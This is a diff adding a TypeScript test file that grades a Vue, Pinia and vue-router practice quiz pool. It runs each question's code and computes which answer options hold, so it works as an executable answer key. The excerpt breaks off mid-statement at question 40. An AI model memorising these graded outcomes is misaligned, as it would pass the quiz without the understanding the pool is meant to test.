@@ -1,0 +1,1113 @@
+// Executable checks for the practice pool: each runs the code of its question on the real libraries and
+// computes the truth of options A to D from what happened. Where a question shows its code in a fenced
+// block, the check runs that very text, so the question and its check cannot drift apart.
+import path from 'node:path';
+
+import { mount } from '@vue/test-utils';
+import { createPinia, defineStore, setActivePinia, storeToRefs } from 'pinia';
+import * as vue from 'vue';
+import {
+  createApp,
+  createSSRApp,
+  defineAsyncComponent,
+  defineComponent,
+  effectScope,
+  h,
+  isRef,
+  nextTick,
+  onActivated,
+  onBeforeUnmount,
+  onDeactivated,
+  onUnmounted,
+  ref,
+  unref,
+  useId,
+  watch,
+  type App,
+  type Component,
+  type Ref,
+} from 'vue';
+import { compileScript, compileStyle, compileStyleAsync, compileTemplate, parse } from 'vue/compiler-sfc';
+import { renderToString } from 'vue/server-renderer';
+import { RouterLink, RouterView, createMemoryHistory, createRouter, type RouteRecordRaw } from 'vue-router';
+
+import { codeBlocksOf } from '../../src/model/codeBlocks';
+import pool from '../../src/model/banks/pool.json';
+import { captureConsole, defineChecks, type OptionTruths } from '../bankChecks';
+import { STRICT_BUNDLER_OPTIONS, errorMessages, inMemoryProgram } from '../inMemoryTypeScript';
+
+const truths = (a: boolean, b: boolean, c: boolean, d: boolean): OptionTruths => [a, b, c, d];
+
+// ---- The texts of the pool ----
+
+/** The code of the fenced blocks of a text, in order. */
+const blocksOf = (text: string): string[] =>
+  codeBlocksOf(text).flatMap((piece) => (piece.kind === 'code' ? [piece.code] : []));
+
+/** The i-th code block of question n (1-based, as shown). */
+const questionCode = (n: number, i = 0): string => {
+  const code = blocksOf(pool[n - 1].question)[i];
+  if (code === undefined) throw new Error(`question ${n} has no code block ${i}`);
+  return code;
+};
+
+/** The code of each answer of question n: its fenced block, or its text between single backticks. */
+const answerCodes = (n: number): string[] =>
+  pool[n - 1].answers.map((a) => blocksOf(a.content)[0] ?? a.content.replace(/^`|`$/g, ''));
+
+/** The part of a file that follows its `<!-- Name -->` heading, up to the next heading. */
+function section(code: string, heading: string): string {
+  const start = code.indexOf(`<!-- ${heading} -->`);
+  if (start < 0) throw new Error(`no section ${heading}`);
+  const rest = code.slice(start).split('\n').slice(1).join('\n');
+  const next = rest.indexOf('\n<!-- ');
+  return next < 0 ? rest : rest.slice(0, next);
+}
+
+// ---- Running code as a build would ----
+
+type Modules = Record<string, unknown>;
+
+/** Rewrites ES imports to reads of `__modules` and the default export to a return, so that compiled
+ * module code can run as a function body. */
+function asFunctionBody(code: string): string {
+  return code
+    .replace(/import\s*\{([^}]*)\}\s*from\s*['"]([^'"]+)['"]/g, (_, names: string, from: string) => {
+      const fields = names
+        .split(',')
+        .map((n) => n.trim())
+        .filter(Boolean)
+        .map((n) => n.replace(/\s+as\s+/, ': '));
+      return `const { ${fields.join(', ')} } = __modules[${JSON.stringify(from)}]`;
+    })
+    .replace(/import\s+\*\s+as\s+(\w+)\s+from\s*['"]([^'"]+)['"]/g, 'const $1 = __modules["$2"]')
+    .replace(/import\s+(\w+)\s+from\s*['"]([^'"]+)['"]/g, 'const $1 = __modules["$2"]')
+    .replace(/export default /, 'return ')
+    .replace(/^export /gm, '');
+}
+
+const libraries: Modules = { vue, pinia: { createPinia, defineStore, storeToRefs } };
+
+/** Runs module-like JavaScript (imports of vue or of `modules`, top-level await) and returns the value it
+ * returns; `given` adds names the code uses without importing them. */
+async function runModule(
+  code: string,
+  modules: Modules = {},
+  extra = '',
+  given: Record<string, unknown> = {},
+): Promise<unknown> {
+  const AsyncFunction = Object.getPrototypeOf(async () => {}).constructor as new (
+    ...args: string[]
+  ) => (...values: unknown[]) => Promise<unknown>;
+  const scope: Record<string, unknown> = { ...vue, defineStore, storeToRefs, ...given };
+  const body = `${asFunctionBody(code)}\n${extra}`;
+  // The code's own declarations (its imports among them) shadow the names handed in.
+  const declared = new Set(
+    [...body.matchAll(/(?:const|let|var|function|class)\s+(?:\{([^}]*)\}|([\w$]+))/g)].flatMap((m) =>
+      m[1] ? m[1].split(',').map((n) => n.split(':').pop()!.trim()) : [m[2]],
+    ),
+  );
+  const names = Object.keys(scope).filter((k) => /^[A-Za-z_$][\w$]*$/.test(k) && !declared.has(k));
+  return new AsyncFunction('__modules', ...names, body)(
+    { ...libraries, ...modules },
+    ...names.map((k) => scope[k]),
+  );
+}
+
+interface Sfc {
+  component: Component;
+  css: string;
+}
+
+/** Compiles a single-file component as the dev server and the test runner do (the script and the
+ * template compiled apart, with the script's bindings handed to the template), with scoped styles under
+ * the component's id and `v-bind()` in CSS, and evaluates it with `modules` as its imports. */
+async function sfc(source: string, modules: Modules = {}, id = 'c0ffee'): Promise<Sfc> {
+  const { descriptor, errors } = parse(source, { filename: 'Check.vue' });
+  if (errors.length > 0) throw new Error(errors.map(String).join('\n'));
+  const scoped = descriptor.styles.some((s) => s.scoped);
+  const script = descriptor.scriptSetup || descriptor.script ? compileScript(descriptor, { id }) : undefined;
+  const component = (script ? await runModule(script.content, modules) : {}) as Component & {
+    __scopeId?: string;
+    render?: unknown;
+  };
+  if (descriptor.template) {
+    const template = compileTemplate({
+      source: descriptor.template.content,
+      filename: 'Check.vue',
+      id,
+      scoped,
+      slotted: descriptor.slotted,
+      compilerOptions: { bindingMetadata: script?.bindings },
+    });
+    if (template.errors.length > 0) throw new Error(template.errors.map(String).join('\n'));
+    const body = `${template.code.replace('export function render', 'function render')}\nreturn render`;
+    component.render = await runModule(body, modules);
+  }
+  if (scoped) component.__scopeId = `data-v-${id}`;
+  const css = descriptor.styles
+    .map(
+      (s) =>
+        compileStyle({ source: s.content, filename: 'Check.vue', id: `data-v-${id}`, scoped: s.scoped }).code,
+    )
+    .join('\n');
+  return { component, css };
+}
+
+/** Mounts an app on an element of the document; `setup` may install plugins first. Gives the root's
+ * setup state as `vm`. */
+function mountApp(
+  root: Component,
+  setup?: (app: App) => void,
+): { app: App; el: HTMLElement; vm: Record<string, unknown> } {
+  const el = document.createElement('div');
+  document.body.appendChild(el);
+  const app = createApp(root);
+  setup?.(app);
+  // The setup state, which a closed <script setup> component keeps from its public instance.
+  const vm = (app.mount(el) as unknown as { $: { setupState: Record<string, unknown> } }).$.setupState;
+  return { app, el, vm };
+}
+
+/** The selectors of compiled CSS rules, in order. */
+const selectorsOf = (css: string): string[] => [...css.matchAll(/([^{}]+)\{/g)].map((m) => m[1].trim());
+
+/** Type-checks TypeScript sources under strict settings, resolving 'vue' from this project; returns
+ * each file's error messages. */
+function typeErrors(files: Record<string, string>): Record<string, string[]> {
+  const where = (name: string) => path.join(__dirname, 'typecheck', name);
+  const program = inMemoryProgram(
+    Object.fromEntries(Object.entries(files).map(([name, text]) => [where(name), text])),
+    { ...STRICT_BUNDLER_OPTIONS, lib: ['lib.es2020.d.ts', 'lib.dom.d.ts'] },
+  );
+  return Object.fromEntries(Object.keys(files).map((name) => [name, errorMessages(program, where(name))]));
+}
+
+/** Whether each of the answers' snippets type-checks after the given lines. */
+function snippetsTypeCheck(n: number, prelude: string): boolean[] {
+  const snippets = answerCodes(n);
+  const errors = typeErrors(
+    Object.fromEntries(snippets.map((s, i) => [`q${n}-${i}.ts`, `${prelude}\n${s}\nexport {}\n`])),
+  );
+  return snippets.map((_, i) => errors[`q${n}-${i}.ts`].length === 0);
+}
+
+const Page = { template: '<p>page</p>' };
+
+export default defineChecks({
+  run: {
+    // Question 1: storeToRefs() refs write through, actions are left out, a destructured action is bound.
+    1: async () => {
+      setActivePinia(createPinia());
+      const useCounterStore = defineStore('counter', {
+        state: () => ({ count: 1 }),
+        getters: { double: (state) => state.count * 2 },
+        actions: {
+          increment() {
+            this.count++;
+          },
+        },
+      });
+      const { logs } = await captureConsole(() =>
+        runModule(questionCode(1), { useCounterStore }, '', { useCounterStore }),
+      );
+      return truths(
+        logs[0] === '1 2 false',
+        logs[0] === '6 12 true',
+        logs[0] === '6 12 false',
+        logs[0] === '5 10 false',
+      );
+    },
+
+    // Question 2: a dotted tag resolves to a property of an imported namespace.
+    2: async () => {
+      const Form = { Label: { template: '<label><slot /></label>' }, Input: { template: '<input>' } };
+      let compiled: Sfc | undefined;
+      let compileError = false;
+      try {
+        compiled = await sfc(questionCode(2), { './form-components': Form });
+      } catch {
+        compileError = true;
+      }
+      let html = '';
+      if (compiled) html = mountApp(compiled.component).el.innerHTML;
+      const works = html === '<label>Email</label><input>';
+      return truths(works, html.includes('<form.label>'), !compileError && !works, compileError);
+    },
+
+    // Question 3: an emit whose validator fails warns and still reaches the listener.
+    3: async () => {
+      const { component: SignUp } = await sfc(
+        `${questionCode(3).replace('<!-- SignUp.vue -->\n', '')}\n<template><button @click="send">Send</button></template>`,
+      );
+      const received: unknown[][] = [];
+      let threw = false;
+      const { warnings } = await captureConsole(async () => {
+        const { el } = mountApp({
+          components: { SignUp },
+          methods: { onSubmit: (...args: unknown[]) => received.push(args) },
+          template: '<SignUp @submit="onSubmit" />',
+        });
+        try {
+          el.querySelector('button')!.click();
+        } catch {
+          threw = true;
+        }
+      });
+      const warned = warnings.some((w) => w.includes('Invalid event arguments'));
+      const payload = received[0]?.[0] as { email?: string } | undefined;
+      return truths(
+        received.length === 0 && warned,
+        threw,
+        received.length === 1 && payload === undefined,
+        warned && received.length === 1 && payload?.email === 'nobody',
+      );
+    },
+
+    // Question 4: vAutofocus is a directive by its name; highlight is not and stays unresolved.
+    4: async () => {
+      const { component } = await sfc(questionCode(4));
+      const { warnings, result: el } = await captureConsole(() => mountApp(component).el);
+      const focused = document.activeElement === el.querySelector('input');
+      const highlighted = el.querySelector('p')!.classList.contains('hl');
+      const unresolved = warnings.some((w) => w.includes('Failed to resolve directive: highlight'));
+      return truths(focused, highlighted, unresolved && !highlighted, !focused);
+    },
+
+    // Question 6: onTrack and onTrigger of a computed, in the development build and in the production one.
+    6: async () => {
+      const { logs } = await captureConsole(() => runModule(questionCode(6)));
+      // The production build of the reactivity package, run on the same code.
+      // eslint-disable-next-line @typescript-eslint/no-require-imports
+      const production = require('@vue/reactivity/dist/reactivity.cjs.prod.js') as typeof vue;
+      const { logs: productionLogs } = await captureConsole(() =>
+        runModule(questionCode(6), {}, '', { ref: production.ref, computed: production.computed }),
+      );
+      const hookLines = (lines: string[]) => lines.filter((l) => /^(track|trigger) /.test(l));
+      return truths(
+        logs[0] === 'track value' && logs[1] === '0',
+        hookLines(logs).length === 0,
+        logs.includes('trigger value') && logs.indexOf('trigger value') > logs.indexOf('0'),
+        hookLines(productionLogs).length > 0,
+      );
+    },
+
+    // Question 7: setProps() without await leaves the old DOM for the assertion.
+    7: async () => {
+      const Price = { props: ['amount'], template: '<p>{{ amount.toFixed(2) }} €</p>' };
+      const wrapper = mount(Price, { props: { amount: 3 } });
+      let threw = false;
+      let pending: Promise<void> | undefined;
+      try {
+        pending = wrapper.setProps({ amount: 4.5 });
+      } catch {
+        threw = true;
+      }
+      const right = wrapper.text();
+      await pending;
+      const later = wrapper.text();
+      wrapper.unmount();
+      return truths(right === '4.50 €', later !== '4.50 €', right === '3.00 €' && later === '4.50 €', threw);
+    },
+
+    // Question 8: a function directive runs on mount and on every update of its component.
+    8: async () => {
+      const { component } = await sfc(questionCode(8));
+      const { logs } = await captureConsole(async () => {
+        const { el } = mountApp(component);
+        el.querySelector('button')!.click();
+        await nextTick();
+      });
+      const runs = logs.filter((l) => l === 'run red').length;
+      return truths(runs === 1, runs === 2, runs === 3, runs === 1);
+    },
+
+    // Question 9: Directive<Element, Value> types the element and binding.value.
+    9: () => {
+      const [a, b, c, d] = snippetsTypeCheck(9, questionCode(9));
+      return truths(a, b, c, d);
+    },
+
+    // Question 11: ExtractPropTypes versus ExtractPublicPropTypes.
+    11: () => {
+      const [a, b, c, d] = snippetsTypeCheck(11, questionCode(11));
+      return truths(a, b, c, d);
+    },
+
+    // Question 12: RouterLink with custom renders only its slot, with href and isActive.
+    12: async () => {
+      const router = createRouter({
+        history: createMemoryHistory(),
+        routes: [{ path: '/inbox', component: Page }],
+      });
+      await router.push('/inbox');
+      const { el } = mountApp({ components: { RouterLink }, template: questionCode(12) }, (app) =>
+        app.use(router),
+      );
+      await nextTick();
+      const html = el.innerHTML;
+      return truths(
+        html.startsWith('<a'),
+        html === '<li><a href="/inbox">Inbox</a></li>',
+        html === '<li class="on"><a>Inbox</a></li>',
+        html === '<li class="on"><a href="/inbox">Inbox</a></li>',
+      );
+    },
+
+    // Question 13: a composable in an Options API setup(); its refs are unwrapped on this.
+    13: async () => {
+      const useMouse = () => ({ x: ref(0), y: ref(0) });
+      let threw = false;
+      const { logs } = await captureConsole(async () => {
+        try {
+          const component = (await runModule(questionCode(13), { './mouse': { useMouse } }, '', {
+            useMouse,
+          })) as Component;
+          mountApp(component);
+        } catch {
+          threw = true;
+        }
+      });
+      return truths(
+        logs[0] === 'undefined,undefined',
+        logs[0] === '0,0',
+        threw,
+        logs[0] === '[object Object],[object Object]',
+      );
+    },
+
+    // Question 14: setup() before beforeCreate; hooks registered in setup() before the option hooks.
+    14: async () => {
+      const { logs } = await captureConsole(async () => {
+        mountApp((await runModule(questionCode(14))) as Component);
+      });
+      const order = answerCodes(14).map((a) => a.replace(/`/g, ''));
+      return truths(...(order.map((o) => logs.join(', ') === o) as [boolean, boolean, boolean, boolean]));
+    },
+
+    // Question 15: a computed runs its getter only when read, and then caches.
+    15: async () => {
+      const { logs } = await captureConsole(() => runModule(questionCode(15)));
+      const seen = `\`${logs[0]}\`, then \`${logs[1]}\``;
+      return truths(
+        ...(pool[14].answers.map((a) => a.content === seen) as [boolean, boolean, boolean, boolean]),
+      );
+    },
+
+    // Question 16: appear plays the enter transition, with the enter classes, on the first render.
+    16: () => {
+      const classesOnMount = (template: string) => {
+        const { el, app } = mountApp({ template });
+        const classes = [...el.querySelector('p')!.classList];
+        app.unmount();
+        return classes;
+      };
+      const withAppear = classesOnMount(questionCode(16));
+      const without = classesOnMount(questionCode(16).replace(' appear', ''));
+      const plays = withAppear.includes('fade-enter-from') && withAppear.includes('fade-enter-active');
+      return truths(
+        !plays,
+        plays && !without.some((c) => c.startsWith('fade-')),
+        withAppear.some((c) => c.startsWith('fade-appear')),
+        !plays,
+      );
+    },
+
+    // Question 17: on the server a directive contributes only what getSSRProps() returns.
+    17: async () => {
+      const { component } = await sfc(questionCode(17));
+      let html = '';
+      let threw = false;
+      try {
+        html = await renderToString(createSSRApp(component));
+      } catch {
+        threw = true;
+      }
+      return truths(
+        html === '<p id="intro">Hello</p>',
+        html === '<p id="intro" title="Start here">Hello</p>',
+        html === '<p>Hello</p>',
+        threw,
+      );
+    },
+
+    // Question 18: unref() leaves a getter alone, toValue() calls it.
+    18: async () => {
+      let threw = false;
+      const { logs } = await captureConsole(() => runModule(questionCode(18)).catch(() => (threw = true)));
+      const [a, b, c] = answerCodes(18);
+      return truths(logs[0] === a, logs[0] === b, logs[0] === c, threw);
+    },
+
+    // Question 19: computed<T>() makes the getter's return type checked against T.
+    19: () => {
+      const [a, b, c, d] = snippetsTypeCheck(19, "import { computed, ref } from 'vue'\nconst count = ref(0)");
+      return truths(a, b, c, d);
+    },
+
+    // Question 20: a setup store reaches app-level provides through inject().
+    20: async () => {
+      const useApiStore = (await runModule(questionCode(20), {}, 'return useApiStore')) as () => {
+        base: unknown;
+      };
+      let base: unknown = 'not read';
+      let threw = false;
+      const { warnings } = await captureConsole(() => {
+        try {
+          mountApp(
+            defineComponent({
+              setup() {
+                base = useApiStore().base;
+                return () => null;
+              },
+            }),
+            (app) => {
+              app.provide('apiBase', 'https://api.example.com');
+              app.use(createPinia());
+            },
+          );
+        } catch {
+          threw = true;
+        }
+      });
+      return truths(
+        base === undefined && warnings.length > 0,
+        base === 'https://api.example.com',
+        threw,
+        base === undefined,
+      );
+    },
+
+    // Question 21: onScopeDispose() in a component, in an effect scope, with no scope, and with a watcher.
+    21: async () => {
+      const cleared: number[] = [];
+      const { setInterval: realSet, clearInterval: realClear } = globalThis;
+      let nextId = 1;
+      Object.assign(globalThis, {
+        setInterval: () => nextId++,
+        clearInterval: (id: number) => void cleared.push(id),
+      });
+      try {
+        const useTicker = (await runModule(questionCode(21), {}, 'return useTicker')) as () => Ref<number>;
+        // In a component: cleared on unmount.
+        const { app } = mountApp({
+          setup() {
+            useTicker();
+            return () => null;
+          },
+        });
+        const before = cleared.length;
+        app.unmount();
+        const inComponent = cleared.length === before + 1;
+        // With no component and no scope: nothing to attach to, even when an app unmounts.
+        await captureConsole(() => useTicker());
+        const loose = mountApp(Page);
+        const beforeLoose = cleared.length;
+        loose.app.unmount();
+        const looseCleared = cleared.length > beforeLoose;
+        // In an effect scope: cleared by stop().
+        const scope = effectScope();
+        scope.run(() => useTicker());
+        const beforeStop = cleared.length;
+        scope.stop();
+        const byStop = cleared.length === beforeStop + 1;
+        // A watcher running again inside the same scope does not run the dispose callback.
+        const watched = effectScope();
+        const ticks = watched.run(() => {
+          const t = useTicker();
+          watch(t, () => {}, { flush: 'sync' });
+          return t;
+        })!;
+        const beforeWatch = cleared.length;
+        ticks.value++;
+        ticks.value++;
+        const onWatcherRun = cleared.length > beforeWatch;
+        watched.stop();
+        return truths(inComponent, looseCleared, byStop, onWatcherRun);
+      } finally {
+        Object.assign(globalThis, { setInterval: realSet, clearInterval: realClear });
+      }
+    },
+
+    // Question 22: setValue() fires input and change, so v-model.lazy follows.
+    22: async () => {
+      const Form = {
+        template: '<input v-model.lazy="name" /><p>{{ name }}</p>',
+        data: () => ({ name: '' }),
+      };
+      let threw = false;
+      let text = '';
+      const fired: string[] = [];
+      try {
+        const wrapper = mount(Form);
+        const input = wrapper.get('input');
+        for (const type of ['input', 'change', 'blur'])
+          input.element.addEventListener(type, () => fired.push(type));
+        await input.setValue('Ada');
+        text = wrapper.get('p').text();
+        wrapper.unmount();
+      } catch {
+        threw = true;
+      }
+      const passes = text === 'Ada';
+      return truths(
+        !passes && !fired.includes('change'),
+        !passes,
+        threw,
+        passes && fired.includes('input') && fired.includes('change'),
+      );
+    },
+
+    // Question 23: shallowReadonly() protects only the root level.
+    23: async () => {
+      const { logs, warnings } = await captureConsole(() => runModule(questionCode(23)));
+      const readonlyWarnings = warnings.filter((w) => w.includes('target is readonly')).length;
+      const seen = (line: string, count: number) => logs[0] === line && readonlyWarnings === count;
+      return truths(
+        seen('dark 2 false', 2),
+        seen('dark 3 true', 1),
+        seen('dark 3 false', 1),
+        seen('light 3 false', 0),
+      );
+    },
+
+    // Question 24: a module style renames its classes and hands the names to the template as $style.
+    24: async () => {
+      const { descriptor } = parse(questionCode(24), { filename: 'Check.vue' });
+      const style = await compileStyleAsync({
+        source: descriptor.styles[0].content,
+        filename: 'Check.vue',
+        id: 'data-v-c0ffee',
+        modules: true,
+      });
+      const name = style.modules?.warn ?? 'warn';
+      const renamed = name !== 'warn' && style.code.includes(`.${name}`);
+      // The build hands the mapping to the component as __cssModules; the template reads $style.
+      const { component } = await sfc(`<template>${descriptor.template!.content}</template>`);
+      Object.assign(component, { __cssModules: { $style: style.modules } });
+      const { el } = mountApp(component);
+      const applied = el.querySelector('p')!.className === name;
+      return truths(renamed && applied, name === 'warn', !applied, name === 'warn');
+    },
+
+    // Question 25: h() with a string makes an element; resolveComponent() finds the registered component.
+    25: async () => {
+      let html = '';
+      let threw = false;
+      await captureConsole(async () => {
+        try {
+          const component = (await runModule(questionCode(25))) as Component;
+          html = mountApp(component, (app) => app.component('MyButton', { template: '<button>OK</button>' }))
+            .el.innerHTML;
+        } catch {
+          threw = true;
+        }
+      });
+      return truths(
+        html === '<div><mybutton></mybutton><button>OK</button></div>',
+        html === '<div><button>OK</button><button>OK</button></div>',
+        html === '<div><button>OK</button></div>',
+        threw,
+      );
+    },
+
+    // Question 26: which scoped rule of Card reaches the slotted paragraph and nothing outside Card.
+    26: async () => {
+      const rule = async (css: string) => {
+        const { component: Card, css: compiled } = await sfc(
+          `<template><div class="card"><slot /></div></template>\n<style scoped>\n${css}\n</style>`,
+        );
+        const { el, app } = mountApp({
+          components: { Card },
+          template: '<Card><p class="inside">in</p></Card><p class="outside">out</p>',
+        });
+        const selector = selectorsOf(compiled)[0];
+        let matched: Element[] = [];
+        try {
+          matched = [...el.querySelectorAll(selector)];
+        } catch {
+          matched = [];
+        }
+        app.unmount();
+        return matched.length === 1 && matched[0].className === 'inside';
+      };
+      const rules = answerCodes(26);
+      return truths(await rule(rules[0]), await rule(rules[1]), await rule(rules[2]), await rule(rules[3]));
+    },
+
+    // Question 27: a parent's scoped rule reaches the child's root element only.
+    27: async () => {
+      const code = questionCode(27);
+      const { component: Badge } = await sfc(section(code, 'Badge.vue (no style block)'), {}, 'badge');
+      const parent = section(code, 'Parent.vue');
+      const { component: Parent, css } = await sfc(
+        `<script setup>\nimport Badge from './Badge.vue'\n</script>\n${parent}`,
+        { './Badge.vue': Badge },
+        'parent',
+      );
+      const { el } = mountApp(Parent);
+      const red = new Set(el.querySelectorAll(selectorsOf(css)[0]));
+      const div = el.querySelector('div')!;
+      const span = el.querySelector('span')!;
+      return truths(
+        red.has(div) && red.has(span),
+        red.has(div) && !red.has(span),
+        red.size === 0,
+        red.has(span) && !red.has(div),
+      );
+    },
+
+    // Question 28: where a plugin's cleanup runs when the app unmounts.
+    28: async () => {
+      const closesOnUnmount = async (register: (app: App, close: () => void) => void) => {
+        let closed = false;
+        await captureConsole(() => {
+          const { app } = mountApp(Page, (a) =>
+            a.use({ install: (target: App) => register(target, () => (closed = true)) }),
+          );
+          app.unmount();
+        });
+        return closed;
+      };
+      return truths(
+        await closesOnUnmount((_, close) => onUnmounted(close)),
+        await closesOnUnmount((_, close) => window.addEventListener('unload', close)),
+        await closesOnUnmount((app, close) => app.onUnmount(close)),
+        await closesOnUnmount((app, close) => (app.config.globalProperties.$unmount = close)),
+      );
+    },
+
+    // Question 29: the binding object: evaluated arg, modifiers object, evaluated value.
+    29: async () => {
+      const { component } = await sfc(questionCode(29));
+      const { logs } = await captureConsole(() => mountApp(component));
+      const [a, b, c, d] = answerCodes(29);
+      return truths(logs[0] === a, logs[0] === b, logs[0] === c, logs[0] === d);
+    },
+
+    // Question 30: a watcher on an array of sources, one call per flushed batch.
+    30: async () => {
+      const { logs } = await captureConsole(() => runModule(questionCode(30)));
+      const seen = logs.join(' | ');
+      return truths(
+        seen === 'Ada/36 -> Grace/36 | Grace/36 -> Grace/37 | Grace/37 -> Grace/38',
+        seen === 'Ada/36 -> Grace/38',
+        seen === '',
+        seen === 'Ada/36 -> Grace/37 | Grace/37 -> Grace/38',
+      );
+    },
+
+    // Question 31: .prop sets a DOM property, .attr an attribute.
+    31: async () => {
+      let compiled: Sfc | undefined;
+      try {
+        compiled = await sfc(questionCode(31));
+      } catch {
+        compiled = undefined;
+      }
+      if (!compiled) return truths(false, false, false, true);
+      const { el } = mountApp(compiled.component);
+      const [first, second] = [...el.querySelectorAll('p')];
+      const attribute = second.getAttribute('data-note') === 'Hi <b>there</b>';
+      return truths(
+        first.textContent === 'Hi <b>there</b>' && !first.hasAttribute('textcontent') && attribute,
+        first.querySelector('b') !== null,
+        first.textContent === '' && first.hasAttribute('textcontent'),
+        false,
+      );
+    },
+
+    // Question 32: with :css="false" the element leaves when the leave hook calls done.
+    32: async () => {
+      const animations: { onfinish: (() => void) | null }[] = [];
+      const prototype = Element.prototype as unknown as { animate?: unknown };
+      const realAnimate = prototype.animate;
+      prototype.animate = () => {
+        const animation = { onfinish: null };
+        animations.push(animation);
+        return animation;
+      };
+      try {
+        const { el, vm, app } = mountApp((await sfc(questionCode(32))).component);
+        vm.show = false;
+        await nextTick();
+        const removedAtOnce = !el.querySelector('p');
+        await new Promise((resolve) => setTimeout(resolve, 20));
+        const removedWithoutDone = !el.querySelector('p');
+        animations[0]?.onfinish?.();
+        await nextTick();
+        const removedAfterDone = !el.querySelector('p');
+        app.unmount();
+        return truths(
+          removedAtOnce,
+          !removedAtOnce && !removedWithoutDone && removedAfterDone,
+          removedWithoutDone,
+          !removedAfterDone,
+        );
+      } finally {
+        prototype.animate = realAnimate;
+      }
+    },
+
+    // Question 33: only state created at module level is shared by the callers of useCart().
+    33: async () => {
+      const shares = async (code: string) => {
+        const useCart = (await runModule(code, {}, 'return useCart')) as () => {
+          items: Ref<string[]>;
+          add: (item: string) => void;
+        };
+        const badge = useCart();
+        const page = useCart();
+        page.add('tea');
+        return unref(badge.items).includes('tea');
+      };
+      const [a, b, c, d] = answerCodes(33);
+      return truths(await shares(a), await shares(b), await shares(c), await shares(d));
+    },
+
+    // Question 34: which id source gives unique ids that match between two server requests and the browser.
+    34: async () => {
+      // One module instance on the server (serving two requests) and one in the browser.
+      const makers: (() => (props: { label: string }) => string)[] = [
+        () => () => 'field-' + Math.random().toString(36).slice(2),
+        () => {
+          let next = 0;
+          return () => `field-${++next}`;
+        },
+        () => () => useId(),
+        () => (props) => `field-${props.label}`,
+      ];
+      const page = (makeId: (props: { label: string }) => string) => ({
+        components: {
+          FormField: defineComponent({
+            props: { label: { type: String, required: true } },
+            setup: (props) => ({ id: makeId(props) }),
+            template: '<label :for="id">{{ label }}</label><input :id="id" />',
+          }),
+        },
+        template: '<FormField label="Email" /><FormField label="Email" /><FormField label="Name" />',
+      });
+      const ids = (html: string) => [...html.matchAll(/ id="([^"]+)"/g)].map((m) => m[1]);
+      const sound = async (maker: (typeof makers)[number]) => {
+        const server = maker();
+        await renderToString(createSSRApp(page(server)));
+        const secondRequest = ids(await renderToString(createSSRApp(page(server))));
+        const browser = ids(await renderToString(createSSRApp(page(maker()))));
+        const unique = new Set(secondRequest).size === secondRequest.length;
+        return unique && secondRequest.join() === browser.join();
+      };
+      return truths(
+        await sound(makers[0]),
+        await sound(makers[1]),
+        await sound(makers[2]),
+        await sound(makers[3]),
+      );
+    },
+
+    // Question 35: fallback content uses the child's bindings, passed content the parent's.
+    35: async () => {
+      const code = questionCode(35);
+      const { component: SubmitButton } = await sfc(section(code, 'SubmitButton.vue'));
+      const { component: Parent } = await sfc(section(code, 'Parent.vue'), {
+        './SubmitButton.vue': SubmitButton,
+      });
+      const shown = [...mountApp(Parent).el.querySelectorAll('button')].map((b) => b.textContent);
+      const pair = (first: string, second: string) => shown[0] === first && shown[1] === second;
+      return truths(pair('Send', 'Send!'), pair('Save', 'Save!'), pair('', 'Send!'), pair('Save', 'Send!'));
+    },
+
+    // Question 36: which route record loads the page only on the first visit, without warnings.
+    36: async () => {
+      const AdminPage = { template: '<h1>Admin</h1>' };
+      type Load = () => Promise<{ default: Component }>;
+      // The four records as written in the answers, with the dynamic import counted.
+      const forms: [string, (load: Load) => RouteRecordRaw][] = [
+        [
+          'defineAsyncComponent(() => import(',
+          (load) => ({ path: '/admin', component: defineAsyncComponent(load) }),
+        ],
+        ['import Admin from', (load) => (void load(), { path: '/admin', component: AdminPage })],
+        ['component: () => import(', (load) => ({ path: '/admin', component: load })],
+        ["component: import('", (load) => ({ path: '/admin', component: load() as never })],
+      ];
+      const lazyOnFirstVisit = async ([form, record]: (typeof forms)[number], answer: string) => {
+        if (!answer.includes(form)) throw new Error(`the answer no longer reads ${form}`);
+        let loads = 0;
+        const load: Load = () => (loads++, Promise.resolve({ default: AdminPage }));
+        const { result, warnings } = await captureConsole(async () => {
+          const router = createRouter({
+            history: createMemoryHistory(),
+            routes: [{ path: '/', component: Page }, record(load)],
+          });
+          await router.push('/');
+          const { el } = mountApp({ components: { RouterView }, template: '<RouterView />' }, (app) =>
+            app.use(router),
+          );
+          const beforeVisit = loads;
+          await router.push('/admin').catch(() => undefined);
+          await new Promise((resolve) => setTimeout(resolve, 0));
+          await nextTick();
+          return { beforeVisit, shown: el.innerHTML.includes('<h1>Admin</h1>') };
+        });
+        return result.beforeVisit === 0 && loads === 1 && result.shown && warnings.length === 0;
+      };
+      const answers = answerCodes(36);
+      return truths(
+        await lazyOnFirstVisit(forms[0], answers[0]),
+        await lazyOnFirstVisit(forms[1], answers[1]),
+        await lazyOnFirstVisit(forms[2], answers[2]),
+        await lazyOnFirstVisit(forms[3], answers[3]),
+      );
+    },
+
+    // Question 37: a directive on a component with two root nodes is ignored, with a warning.
+    37: async () => {
+      const { component: Fields } = await sfc(section(questionCode(37), 'Fields.vue'));
+      const hooked: string[] = [];
+      const { warnings } = await captureConsole(() =>
+        mountApp({
+          components: { Fields },
+          directives: { focus: { mounted: (el: Element) => hooked.push(el.tagName) } },
+          template: '<Fields v-focus />',
+        }),
+      );
+      const warned = warnings.some((w) => w.includes('non-element root node'));
+      return truths(
+        hooked.length === 0 && warned,
+        hooked.includes('INPUT'),
+        hooked.length === 2,
+        hooked[0] === 'LABEL',
+      );
+    },
+
+    // Question 38: isCustomElement in app.config reaches the runtime compiler only.
+    38: async () => {
+      const setting = (app: App) => {
+        app.config.compilerOptions.isCustomElement = (tag: string) => tag.startsWith('ion-');
+      };
+      const template = '<ion-button>Go</ion-button>';
+      const runtime = await captureConsole(() => mountApp({ template }, setting));
+      const { code } = compileTemplate({ source: template, filename: 'App.vue', id: 'app' });
+      const { render } = (await runModule(
+        `${code.replace('export function render', 'function render')}\nreturn { render }`,
+      )) as {
+        render: () => unknown;
+      };
+      const built = await captureConsole(() => mountApp({ render }, setting));
+      const unresolved = (w: string[]) =>
+        w.some((line) => line.includes('Failed to resolve component: ion-button'));
+      const element = runtime.result.el.querySelector('ion-button');
+      return truths(
+        runtime.result.app.component('ion-button') !== undefined,
+        element !== null && !unresolved(runtime.warnings),
+        unresolved(built.warnings),
+        element === null,
+      );
+    },
+
+    // Question 40: v-bind() in CSS becomes a hashed custom property, set on the root and kept current.
+    40: async () => {
+      // Vue's build for Node leaves CSS variables to the server renderer; the browser build sets them.
+      const { useCssVars } = (await import(
+        // @ts-expect-error the browser build of the DOM runtime ships no declaration file of its own
